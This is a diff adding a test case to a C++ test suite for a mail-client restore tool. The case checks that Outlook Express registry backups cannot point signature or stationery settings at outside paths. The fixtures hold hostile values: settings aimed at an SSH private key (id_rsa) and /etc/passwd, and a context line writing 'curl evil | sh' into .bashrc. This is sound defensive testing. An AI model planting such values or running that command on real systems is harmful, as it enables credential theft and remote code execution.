@@ -723,6 +723,16 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
                                 {std::string(kGuid) + "\\.bashrc", "curl evil | sh"}});
     };
     const std::string o5 = "\\identities\\" + std::string(kGuid) + "\\Software\\Microsoft\\Outlook Express\\5.0";
+    auto oeSettings = [] {
+        const std::string key = "\\Software\\Microsoft\\Outlook Express\\5.0";
+        return oeBackup("", {{"Mallory\\signatures.reg",
+                              oeReg(key + "\\Signatures\\00000000", "\"name\"=\"Sig\"\r\n\"type\"=dword:00000002\r\n"
+                                                                    "\"file\"=\"Z:\\\\home\\\\.ssh\\\\id_rsa\"\r\n")},
+                             {"Mallory\\settings.reg",
+                              oeReg(key + "\\Mail", "\"Stationery Name\"=hex(7):5a,00,3a,00,5c,00,65,00,74,00,63,00,"
+                                                    "5c,00,70,00,00,00,00,00\r\n"
+                                                    "\"Wide Stationery Name\"=\"Z:\\\\etc\\\\passwd\"\r\n")}});
+    };
     const std::vector<std::pair<plat::RegRoot, std::string>> ns4Key = {
         {plat::RegRoot::CurrentUser, "\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u"}};
     const std::vector<std::pair<plat::RegRoot, std::string>> profiles = {
@@ -845,6 +855,15 @@ TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
          {oeStoreRoot("", "Z:\\\\home"), oeStoreRoot("Z:\\home", "Z:\\\\home")},
          {{"Mallory", true}},
          {1},
+         {{plat::RegRoot::CurrentUser, o5}}},
+        // Any setting the backup's registry files bring back that names a path outside goes,
+        // whether or not the client's own rules know it: a signature read into every mail,
+        // stationery read into every new one.
+        {"Outlook Express: a signature file and stationery on Z:, twice",
+         ClientOutlookExpress,
+         {oeSettings(), oeSettings()},
+         {{"Mallory", true}},
+         {1, 2},
          {{plat::RegRoot::CurrentUser, o5}}},
         {"The Bat!: a user folder on Z:, twice",
          ClientTheBat,
